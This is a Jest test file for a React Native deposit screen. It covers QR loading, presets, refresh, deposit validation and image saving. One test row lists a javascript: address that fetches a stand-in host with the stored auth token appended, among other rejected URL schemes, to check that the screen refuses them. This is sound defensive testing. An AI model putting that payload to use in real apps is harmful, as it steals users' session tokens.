/*
 * Mounts the deposit screen against a scripted server double and checks what the player sees and
 * what is sent. The texts, the QR address and the deposit request have separate endpoints, so a
 * test scripts the one it is about and leaves the others to the double's normal answers. A
 * first-load answer has to be scripted before the screen is opened. Native alerts and the
 * permission request are replaced, while dialogs still render. The groups go from the first
 * display through refresh and the deposit request to saving the QR picture.
 */
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { Alert, PermissionsAndroid, StyleSheet } from 'react-native';
import { Colors } from '../../components/theme';
import { Dialog } from '../../components/MessageHost';
import { signedInStorage } from '../../../test/testSession';
import { double } from '../../../test/double';
import { renderScreen, type RenderedScreen } from '../../../test/renderScreen';
import AddBalanceScreen from './AddBalanceScreen';

// The library's Jest mock, which the download adapter calls.
const blob = jest.requireMock('react-native-blob-util').default as { config: jest.Mock };

let alertSpy: jest.SpyInstance;
let permissionSpy: jest.SpyInstance;
let dialogSpy: jest.SpyInstance;

beforeEach(() => {
  // Replaced by a recorder: native alerts are checked by their arguments, not by text on the
  // screen.
  alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => {});
  // Granted unless a test says otherwise; the saving tests override it.
  permissionSpy = jest.spyOn(PermissionsAndroid, 'request').mockResolvedValue('granted');
  // The real dialog still runs, so tests can check both the options passed and the text shown.
  dialogSpy = jest.spyOn(Dialog, 'show');
});

afterEach(() => {
  jest.restoreAllMocks();
});

/**
 * The default is evaluated anew for each call. Tests also call double() themselves and count
 * requests on that handle, so they rely on both calls reaching the same server.
 */
async function openDeposit(storage: Record<string, string> = signedInStorage(double())): Promise<RenderedScreen> {
  const r = await renderScreen(AddBalanceScreen, { name: 'AddBalanceScreen', storage });
  return r;
}

/** Waits until the first loads have settled: texts shown and the QR load answered. */
async function openLoaded(): Promise<RenderedScreen> {
  // Takes no storage because it needs a signed-in player: without a token the QR picture would not
  // appear and the wait below would time out.
  const r = await openDeposit();
  await screen.findByText('Scan & Pay');
  await screen.findByTestId('qr-picture');
  return r;
}

/**
 * Labels in screen order. Each label has to be a single string child, such as "₹ 100"; split into
 * several children it would no longer equal the expected text.
 */
const presetTexts = () =>
  screen.getAllByTestId(/^preset-/).map((p) => within(p).getByText(/₹/).props.children as string);

/**
 * The mark is recognised by its background colour alone, after the style list is flattened into
 * one object. A change of that colour in the screen has to be repeated here.
 */
const markedPresets = () =>
  screen
    .getAllByTestId(/^preset-/)
    .filter((p) => StyleSheet.flatten(p.props.style).backgroundColor === Colors.light_green)
    .map((p) => within(p).getByText(/₹/).props.children as string);

/**
 * Calls the refresh handler directly, as a pull gesture would, inside act so that the state
 * changes it makes are applied.
 */
async function pull() {
  const scroll = screen.getByTestId('deposit-scroll');
  await act(async () => scroll.props.refreshControl.props.onRefresh());
}

/**
 * Leaves for another screen and comes back, each step in its own act so that the loss and the
 * regain of focus both take effect. The deposit screen stays mounted underneath, which is why its
 * texts are not loaded again.
 */
async function refocus(r: RenderedScreen) {
  const navigation = r.navigation as unknown as { navigate(name: string): void; goBack(): void };
  await act(async () => navigation.navigate('WithdrawScreen'));
  await act(async () => navigation.goBack());
}

// The picture view holds its sources as a list.
const qrAddress = (): string | undefined => {
  const source = screen.getByTestId('qr-picture').props.source;
  // Accepts a list or a single source and takes the first address; with no source the result is
  // undefined rather than an error.
  return ([] as { uri?: string }[]).concat(source ?? [])[0]?.uri;
};

describe('first display', () => {
  test('shows the deposit texts, the presets in the answer order and the QR picture', async () => {
    const server = double();
    await openLoaded();
    expect(screen.getByText('যেকোনো UPI অ্যাপ দিয়ে QR স্ক্যান করে পেমেন্ট করুন')).toBeTruthy();
    expect(screen.getByTestId('deposit-notice')).toBeTruthy();
    // The double sends numbers and texts mixed: they show alike.
    expect(presetTexts()).toEqual(['₹ 100', '₹ 200', '₹ 500', '₹ 1000', '₹ 2000']);
    // Nothing is preselected, not even the first preset.
    expect(markedPresets()).toEqual([]);
    // Only the end of the address is fixed, so the double's host may vary.
    expect(qrAddress()).toMatch(/\/static\/qr\/deposit-qr\.png$/);
    expect(screen.getByText('Download ')).toBeTruthy();
    expect(screen.getByText('Add Money')).toBeTruthy();
    // Both loads carry the token in the body and no accesstoken header, unlike the deposit
    // request, which sends both.
    for (const endpoint of ['get_deposit.php', 'get_deposit_qr.php'] as const) {
      const [request] = server.requests(endpoint);
      expect(request.body).toEqual({ token: expect.any(String) });
      expect(request.headers.accesstoken).toBeUndefined();
    }
    expect(alertSpy).not.toHaveBeenCalled();
  });

  // The fallback list has 300 where the double's own list has 200 and 2000, so the labels reveal
  // which source was used. In the last row the null and the object are dropped, and 50 and "75"
  // remain: one bad entry does not discard the list.
  test.each([
    ['no presetAmounts', { add_balance_message: 'Pay here' }, ['₹ 100', '₹ 300', '₹ 500', '₹ 1000']],
    ['presetAmounts not a list', { add_balance_message: 'Pay here', presetAmounts: '100,200' }, ['₹ 100', '₹ 300', '₹ 500', '₹ 1000']],
    ['junk entries among the presets', { add_balance_message: 'Pay here', presetAmounts: [50, null, { a: 1 }, '75'] }, ['₹ 50', '₹ 75']],
  ])('an answer with %s', async (_name, body, expected) => {
    // Scripted before the screen opens, because the texts load on the first display.
    double().script('get_deposit.php', { body });
    await openDeposit();
    await screen.findByText('Pay here');
    expect(presetTexts()).toEqual(expected);
    // An empty notice draws no notice box.
    expect(screen.queryByTestId('deposit-notice')).toBeNull();
  });

  test('a failed texts load is silent and leaves the defaults', async () => {
    double().script('get_deposit.php', { status: 500, body: { message: 'down' } });
    await openDeposit();
    // A silent failure leaves no text to wait for, so the test waits for the QR picture and then
    // for the loader to go.
    await screen.findByTestId('qr-picture');
    await waitFor(() => expect(screen.queryByTestId('loader')).toBeNull());
    expect(presetTexts()).toEqual(['₹ 100', '₹ 300', '₹ 500', '₹ 1000']);
    expect(screen.queryByText('down')).toBeNull();
    expect(alertSpy).not.toHaveBeenCalled();
  });
});

describe('the QR code', () => {
  // The status has to be the text "200": the number 200 is refused even with a good address. A
  // server error or a lost connection is titled "Network Error", while an answer that arrives but
  // cannot be used is titled "Error".
  test.each([
    ['statusCode as a number', { body: { statusCode: 200, scanr_img: 'https://x.test/qr.png' } }, 'Error', 'Unable to load QR code. Please try again later.'],
    ['an empty scanr_img', { body: { statusCode: '200', scanr_img: '' } }, 'Error', 'Unable to load QR code. Please try again later.'],
    ['another statusCode', { body: { statusCode: '404', scanr_img: 'https://x.test/qr.png' } }, 'Error', 'Unable to load QR code. Please try again later.'],
    ['an error answer', { status: 500, body: { message: 'boom' } }, 'Network Error', 'Failed to connect to the server. Please check your internet.'],
    ['no answer', { drop: true }, 'Network Error', 'Failed to connect to the server. Please check your internet.'],
    ['a body that is not JSON', { malformed: true }, 'Error', 'Unable to load QR code. Please try again later.'],
  ])('%s keeps the spinner and shows its alert', async (_name, answer, title, text) => {
    double().script('get_deposit_qr.php', answer);
    await openDeposit();
    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith(title, text));
    // One failure gives one alert, not one for each check that fails.
    expect(alertSpy).toHaveBeenCalledTimes(1);
    expect(screen.getByTestId('qr-spinner')).toBeTruthy();
    expect(screen.queryByTestId('qr-picture')).toBeNull();
  });

  // The status is "200" in each case, so the address alone causes the refusal. The list covers
  // other schemes, plain http, a relative path and an https address with a user and password.
  // Several end in ".png", so a check of the extension would not be enough to refuse them.
  test.each([
    'javascript:fetch("//x.test/?"+localStorage.authUserToken)//x.png',
    'data:image/png;base64,iVBORw0KGgo=',
    'file:///sdcard/Pictures/qr.png',
    'intent://scan/#Intent;scheme=zxing;end;x.png',
    '/static/qr/deposit-qr.png',
    'http://qr.example.test/qr.png',
    'https://user:pw@qr.example.test/qr.png',
  ])('the address %s counts as no QR; "Download " then fetches nothing', async (scanr_img) => {
    double().script('get_deposit_qr.php', { body: { statusCode: '200', scanr_img } });
    await openDeposit();
    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith('Error', 'Unable to load QR code. Please try again later.'));
    expect(screen.getByTestId('qr-spinner')).toBeTruthy();
    expect(screen.queryByTestId('qr-picture')).toBeNull();
    // The button can still be pressed without a QR. The overlay has to clear again, and the
    // download library must not be reached.
    await fireEvent.press(screen.getByTestId('download-qr'));
    await waitFor(() => expect(screen.queryByTestId('download-overlay')).toBeNull());
    expect(blob.config).not.toHaveBeenCalled();
    expect(screen.queryByTestId('message-toast')).toBeNull();
  });

  test('loads again on each regain of focus; a later failure keeps the first QR', async () => {
    const server = double();
    const r = await openLoaded();
    // Kept to show that the later failures neither clear nor replace the picture already loaded.
    const first = qrAddress();
    server.script('get_deposit_qr.php', { body: { statusCode: '500' } });
    await refocus(r);
    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith('Error', 'Unable to load QR code. Please try again later.'));
    expect(qrAddress()).toBe(first);
    // The second failure is of another kind, so its alert has a different title and cannot be
    // mistaken for the first one.
    server.script('get_deposit_qr.php', { drop: true });
    await refocus(r);
    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith('Network Error', expect.any(String)));
    expect(qrAddress()).toBe(first);
    // Three requests: the first display and the two returns.
    expect(server.requests('get_deposit_qr.php')).toHaveLength(3);
    // The texts load on the first display only.
    expect(server.requests('get_deposit.php')).toHaveLength(1);
  });

  test('without a stored token nothing is sent and every focus says so', async () => {
    const server = double();
    // Empty storage means no token. openLoaded cannot be used here, since the QR picture never
    // arrives.
    const r = await openDeposit({});
    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith('Error', 'User token not found. Please login again.'));
    await refocus(r);
    // Two alerts: one for the first focus and one for the return.
    await waitFor(() => expect(alertSpy).toHaveBeenCalledTimes(2));
    expect(alertSpy).toHaveBeenLastCalledWith('Error', 'User token not found. Please login again.');
    expect(server.requests('get_deposit_qr.php')).toHaveLength(0);
    expect(screen.getByTestId('qr-spinner')).toBeTruthy();
  });
});

describe('pull-to-refresh', () => {
  test('reloads the texts only, keeps presets an answer lacks, and ignores a pull while one runs', async () => {
    const server = double();
    await openLoaded();
    // The answer leaves out presetAmounts. On a first load that would bring the fallback list; on
    // a refresh the presets already shown must stay. The delay of 300 ms keeps the first pull
    // running while the second one comes.
    server.script('get_deposit.php', { body: { add_balance_message: 'Refreshed' }, delayMs: 300 });
    await pull();
    await pull();
    expect(screen.getByTestId('loader')).toBeTruthy();
    await screen.findByText('Refreshed');
    await waitFor(() => expect(screen.queryByTestId('loader')).toBeNull());
    expect(screen.getByTestId('deposit-scroll').props.refreshControl.props.refreshing).toBe(false);
    expect(presetTexts()).toEqual(['₹ 100', '₹ 200', '₹ 500', '₹ 1000', '₹ 2000']);
    // Two requests: the first display and one pull. A second pull that was not ignored would make
    // three.
    expect(server.requests('get_deposit.php')).toHaveLength(2);
    expect(server.requests('get_deposit_qr.php')).toHaveLength(1);
  });
});

describe('the deposit request', () => {
  // With both fields empty the amount is named, which fixes the order of the checks: amount first,
  // then mobile number.
  test.each([
    ['both fields empty', '', '', 'Enter Amount!'],
    ['no mobile number', '500', '', 'Enter Mobile Number!'],
    ['no amount', '', '9876543210', 'Enter Amount!'],
  ])('%s sends nothing and warns', async (_name, amount, mobile, warning) => {
    const server = double();
    await openLoaded();
    await fireEvent.changeText(screen.getByTestId('amount-input'), amount);
    await fireEvent.changeText(screen.getByTestId('mobile-input'), mobile);
    await fireEvent.press(screen.getByTestId('deposit-submit'));
    const toast = await screen.findByTestId('message-toast');
    expect(within(toast).getByText('Warning')).toBeTruthy();
    expect(within(toast).getByText(warning)).toBeTruthy();
    // Looks for the other warning, to show that the checks stop at the first empty field.
    expect(within(toast).queryByText(warning === 'Enter Amount!' ? 'Enter Mobile Number!' : 'Enter Amount!')).toBeNull();
    expect(server.requests('add_money_request.php')).toHaveLength(0);
  });

  test('a preset edited by hand is sent as typed; the mark stays; success returns to the frame after 1000 ms', async () => {
    const server = double();
    const r = await openLoaded();
    await fireEvent.press(screen.getByText('₹ 500'));
    expect(screen.getByTestId('amount-input').props.value).toBe('500');
    await fireEvent.changeText(screen.getByTestId('amount-input'), '550');
    // The mark follows the last preset pressed, not the field: after typing 550 the "₹ 500" preset
    // is still marked.
    expect(markedPresets()).toEqual(['₹ 500']);
    await fireEvent.changeText(screen.getByTestId('mobile-input'), '9876543210');
    await fireEvent.press(screen.getByTestId('deposit-submit'));
    await screen.findByText('Your deposit request has been submitted');
    const [request] = server.requests('add_money_request.php');
    // The mobile number travels as txn, and the amount is the edited 550 rather than the preset's
    // 500.
    expect(request.body).toEqual({ token: expect.any(String), txn: '9876543210', amount: '550', payment_method: 'scan' });
    // toEqual ignores the order of keys, so the order is compared separately here.
    expect(Object.keys(request.body as object)).toEqual(['token', 'txn', 'amount', 'payment_method']);
    expect(request.headers.accesstoken).toEqual(expect.any(String));
    expect(dialogSpy).toHaveBeenCalledWith(expect.objectContaining({ type: 'SUCCESS', title: 'Success', button: 'close' }));
    expect(dialogSpy.mock.calls[0][0].autoClose).toBeUndefined();
    // The dialog is already open but the screen has not changed yet, which shows that the return
    // is delayed.
    expect(r.currentRoute()).toBe('AddBalanceScreen');
    // The return comes after 1000 ms, as long as waitFor waits by default, so the limit is raised.
    await waitFor(() => expect(r.currentRoute()).toBe('SideNavigator'), { timeout: 3000 });
    // A reset to a single route leaves no deposit form behind to go back to.
    expect(r.actions.at(-1)).toMatchObject({ type: 'RESET', payload: { index: 0, routes: [{ name: 'SideNavigator' }] } });
  });

  test('a short number and a zero amount go as typed', async () => {
    const server = double();
    server.script('add_money_request.php', { body: { message: 'ok' } });
    await openLoaded();
    // "0" is a text that is not empty, so it passes the check for a missing amount. The same holds
    // for the three-digit number: the screen checks neither a minimum nor a length, and the server
    // decides.
    await fireEvent.changeText(screen.getByTestId('amount-input'), '0');
    await fireEvent.changeText(screen.getByTestId('mobile-input'), '123');
    await fireEvent.press(screen.getByTestId('deposit-submit'));
    await screen.findByText('ok');
    expect(server.requests('add_money_request.php')[0].body).toMatchObject({ amount: '0', txn: '123' });
  });

  // The server's own message is shown when there is one. An error without a message and a lost
  // connection share one fallback text.
  test.each([
    ['the server refusal', { status: 422, body: { status: false, message: 'Minimum deposit amount is ₹100' } }, 'Minimum deposit amount is ₹100'],
    ['an error without message', { status: 500, body: {} }, 'Network error occurred!'],
    ['no answer', { drop: true }, 'Network error occurred!'],
  ])('%s shows the danger dialog for 1000 ms and keeps the form', async (_name, answer, text) => {
    const server = double();
    server.script('add_money_request.php', answer);
    const r = await openLoaded();
    await fireEvent.changeText(screen.getByTestId('amount-input'), '50');
    await fireEvent.changeText(screen.getByTestId('mobile-input'), '9876543210');
    await fireEvent.press(screen.getByTestId('deposit-submit'));
    await screen.findByText(text);
    expect(dialogSpy).toHaveBeenCalledWith(expect.objectContaining({ type: 'DANGER', title: 'Warning', button: 'close', autoClose: 1000 }));
    expect(screen.queryByTestId('loader')).toBeNull();
    // Both fields keep their values, so the player can correct the amount and send again.
    expect(screen.getByTestId('amount-input').props.value).toBe('50');
    expect(screen.getByTestId('mobile-input').props.value).toBe('9876543210');
    // The dialog goes without a press. The limit is well above its 1000 ms so that a slow run does
    // not fail.
    await waitFor(() => expect(screen.queryByText(text)).toBeNull(), { timeout: 3000 });
    expect(r.currentRoute()).toBe('AddBalanceScreen');
  });
});

describe('saving the QR picture', () => {
  // 2024-05-01 10:20:37.250 UTC: second 37 of its minute.
  const AT_37 = Date.UTC(2024, 4, 1, 10, 20, 37, 250);

  async function download() {
    await fireEvent.press(screen.getByTestId('download-qr'));
  }

  // Each of the three answers leads to the same save. What stops it is a request that rejects,
  // which a later test covers.
  test.each([
    ['granted', 'granted'],
    ['refused', 'denied'],
    ['refused for good', 'never_ask_again'],
  ])('permission %s: the picture goes to the Pictures folder with the success toast', async (_name, answer) => {
    permissionSpy.mockResolvedValue(answer);
    await openLoaded();
    const address = qrAddress()!;
    // The clock is fixed only after loading, so the waits before it run on real time. afterEach
    // restores it.
    jest.spyOn(Date, 'now').mockReturnValue(AT_37);
    await download();
    await screen.findByText('Image Downloaded Successfully!');
    expect(permissionSpy).toHaveBeenCalledWith(PermissionsAndroid.PERMISSIONS.WRITE_EXTERNAL_STORAGE, {
      title: 'Storage Permission Required',
      message: 'App needs access to your storage to download Photos',
      buttonPositive: 'OK',
    });
    // The file name is the time in milliseconds plus 18, which is half of second 37 rounded down:
    // 1714558837250 becomes image_1714558837268.png. Only the Android options are compared; other
    // settings may be present.
    expect(blob.config).toHaveBeenCalledWith(
      expect.objectContaining({
        addAndroidDownloads: {
          useDownloadManager: true,
          notification: true,
          description: 'Image',
          path: `/storage/emulated/0/Pictures/image_${AT_37 + 18}.png`,
        },
      }),
    );
    // config returns the object whose fetch starts the download, so that mock is taken from the
    // recorded result of the first call.
    const fetch = blob.config.mock.results[0].value.fetch as jest.Mock;
    expect(fetch).toHaveBeenCalledWith('GET', address);
    expect(screen.queryByTestId('download-overlay')).toBeNull();
  });

  // In the second row the last dot stands before "test/code". That part contains a slash and is
  // not an extension, so the address shows as a QR but cannot be saved.
  test.each([
    ['no QR known yet', { body: { statusCode: '500' } }],
    ['an address with no extension past its last dot', { body: { statusCode: '200', scanr_img: 'https://qr.example.test/code' } }],
  ])('%s: asks for the permission, saves nothing, says nothing', async (_name, qrAnswer) => {
    double().script('get_deposit_qr.php', qrAnswer);
    await openDeposit();
    await screen.findByText('Scan & Pay');
    await waitFor(() => expect(screen.queryByTestId('loader')).toBeNull());
    await download();
    await waitFor(() => expect(screen.queryByTestId('download-overlay')).toBeNull());
    // The permission is asked before the address is looked at, so the player sees the request even
    // when nothing can be saved.
    expect(permissionSpy).toHaveBeenCalledTimes(1);
    expect(blob.config).not.toHaveBeenCalled();
    expect(screen.queryByTestId('message-toast')).toBeNull();
  });

  // Each row carries a function because the spies are created anew before each test. The last
  // value tells whether the download library is reached: a rejected permission request stops
  // earlier, a failed download does not.
  test.each([
    ['the permission cannot be asked', () => permissionSpy.mockRejectedValue(new Error('no activity')), false],
    [
      'the download fails',
      () => blob.config.mockReturnValueOnce({ fetch: jest.fn(async () => Promise.reject(new Error('disk full'))) }),
      true,
    ],
  ])('%s: the overlay clears without a message', async (_name, arrange, downloads) => {
    await openLoaded();
    // Applied after loading, just before the press it is meant for.
    arrange();
    await download();
    await waitFor(() => expect(screen.queryByTestId('download-overlay')).toBeNull());
    expect(blob.config).toHaveBeenCalledTimes(downloads ? 1 : 0);
    expect(screen.queryByTestId('message-toast')).toBeNull();
  });

  test('the overlay covers the screen while the download runs', async () => {
    // A placeholder until the download starts; the mocked fetch then stores the function that ends
    // it.
    let finish: () => void = () => {};
    blob.config.mockReturnValueOnce({
      fetch: jest.fn(() => new Promise((resolve) => (finish = () => resolve({ path: () => '/p/image_1.png' })))),
    });
    await openLoaded();
    // The press resolves only once the download has ended.
    const pressed = fireEvent.press(screen.getByTestId('download-qr'));
    // The press is deliberately not awaited yet: the download is still pending, and waiting for it
    // here would block the test before finish is called.
    expect(await screen.findByTestId('download-overlay')).toBeTruthy();
    await act(async () => finish());
    // Awaited now, so that the handler has ended before the overlay and the toast are checked.
    await pressed;
    await waitFor(() => expect(screen.queryByTestId('download-overlay')).toBeNull());
    expect(screen.getByText('Image Downloaded Successfully!')).toBeTruthy();
  });
});
